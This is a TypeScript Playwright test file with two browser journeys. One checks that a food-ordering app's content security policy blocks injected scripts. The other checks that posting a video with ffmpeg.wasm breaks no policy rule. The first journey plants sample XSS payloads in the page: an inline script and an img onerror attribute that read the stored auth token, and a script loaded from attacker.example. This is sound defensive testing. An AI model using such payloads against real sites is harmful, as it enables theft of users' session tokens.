/*
 * Two browser journeys that hold the page to its content security policy. One plants scripts in
 * the running app and throws if they reach the stored token or if their refusal goes unreported;
 * the other signs in as a restaurant owner, adds a food, posts a video and throws if the policy
 * refused something on the way. Both first install the same watcher, which must happen before the
 * page is opened, and later read its list through the function it returns.
 */
import type { Page } from 'playwright-core';

import { firstFood, openShop } from '../faults/app';
import { see, shownName } from '../faults/flow';
import { makeMedia } from '../support/media';
import { addFood, postVideo, waitForMenu } from '../support/restaurantKitchen';
import { signInAs } from '../support/roleSession';
import { sandboxApi } from '../support/sandboxApi';
import type { Journey } from '../types';

/**
 * The page fills these in at run time, so they are optional. The two stolen fields stay undefined
 * unless an injected script really runs.
 */
type Watched = Window & {
  __violations?: string[];
  __stolen?: unknown;
  __stolenByAttribute?: unknown;
};

/** Every refusal of the page's policy, written down by the page itself from its first moment. */
const watchViolations = async (page: Page) => {
  // An init script runs in a new document before the page's own scripts, so refusals during the
  // first load are caught too. It does nothing for a document already open, and a full page load
  // starts the list empty again.
  await page.addInitScript(() => {
    const w = window as Watched;
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__violations!.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as Watched).__violations ?? []);
};

export const injectedScriptCannotReadTheToken: Journey = async (ctx) => {
  const { page, baseUrl } = ctx;
  const violations = await watchViolations(page);

  // A first visit: the page's own inline start-up script runs (it is pinned by its hash).
  await page.goto(`${baseUrl}/`);
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  // The trailing space in 'script-src ' matters: it keeps script-src-elem and script-src-attr from
  // being taken for the general directive. A missing policy becomes an empty text, finds nothing
  // and throws below.
  const scripts = (policy ?? '')
    .split(';')
    .map((directive) => directive.trim())
    .find((directive) => directive.startsWith('script-src '));
  // The quote right before unsafe is part of the pattern, so 'unsafe-eval' fails here while
  // 'wasm-unsafe-eval' passes.
  if (!scripts || !scripts.includes("'self'") || /'unsafe-(inline|eval)'/.test(scripts))
    throw new Error(`the page's policy does not hold scripts to its own: ${policy}`);
  await page.waitForFunction(() => '__zentrofaEarlyAnswers' in window, null, { timeout: 10_000 });

  // Signed in as far as the page's storage goes, with the app fully drawn.
  const customer = await sandboxApi(baseUrl).call('POST', 'api/register/', {
    email: `csp.${Date.now()}@example.test`,
    username: 'csp',
    password: 'zentrofa-e2e',
    user_type: 'user',
  });
  // The callback runs in the browser and cannot see variables of this process, so the token goes
  // in as an argument.
  await page.evaluate(
    (token) => localStorage.setItem('secure:token', token),
    String(customer.token),
  );
  await openShop(ctx);
  const food = await firstFood(baseUrl);
  await see(page, shownName(food.name));
  // Read before the injection: afterwards the list also holds the refusals the journey provokes on
  // purpose.
  const ownLoad = await violations();
  if (ownLoad.length)
    throw new Error(`the app's own page broke its policy:\n${ownLoad.join('\n')}`);

  // What an injection would try: an inline script, an event attribute, a script from elsewhere.
  await page.evaluate(() => {
    const inline = document.createElement('script');
    inline.textContent = "window.__stolen = localStorage.getItem('secure:token');";
    document.head.appendChild(inline);
    const holder = document.createElement('div');
    // Script tags set through innerHTML do not run, so this path uses an image that fails to load
    // and its onerror attribute.
    holder.innerHTML =
      '<img src="/nowhere.png" onerror="window.__stolenByAttribute = localStorage.getItem(\'secure:token\')">';
    document.body.appendChild(holder);
    const foreign = document.createElement('script');
    foreign.src = 'https://attacker.example/steal.js';
    document.head.appendChild(foreign);
  });
  // The image's error and the violation events arrive asynchronously; reading at once could miss a
  // script that runs a moment later.
  await page.waitForTimeout(1000);
  const stolen = await page.evaluate(() => {
    const w = window as Watched;
    return [w.__stolen, w.__stolenByAttribute];
  });
  // Compared with undefined rather than tested for truth: getItem gives null for an absent key, so
  // null too means that an injected script ran.
  if (stolen.some((value) => value !== undefined))
    throw new Error(`an injected script read the token: ${JSON.stringify(stolen)}`);
  const refused = await violations();
  for (const directive of ['script-src-elem', 'script-src-attr'])
    if (!refused.some((line) => line.startsWith(directive)))
      throw new Error(`no ${directive} refusal was seen:\n${refused.join('\n')}`);
  // Needed besides the loop above, because the inline script's refusal alone already satisfies
  // script-src-elem.
  if (!refused.some((line) => line.includes('attacker.example')))
    throw new Error(`the foreign script was not refused:\n${refused.join('\n')}`);
};

export const ffmpegWorksUnderThePolicy: Journey = async ({ page, baseUrl }) => {
  const violations = await watchViolations(page);
  const media = makeMedia({ dish: 'teal' });
  const name = `Policy Rice ${String(Date.now()).slice(-7)}`;
  await signInAs(
    page,
    baseUrl,
    await sandboxApi(baseUrl).demoAccount('restaurant_owner'),
    'restaurant_owner',
  );
  await waitForMenu(page);
  await addFood(page, { name, price: '1500', picture: media.pictures.dish });
  // Compressed by ffmpeg.wasm in the browser (postVideo insists its core was loaded).
  await postVideo(page, name, media.video);
  const seen = await violations();
  if (seen.length) throw new Error(`posting a video broke the page's policy:\n${seen.join('\n')}`);
};
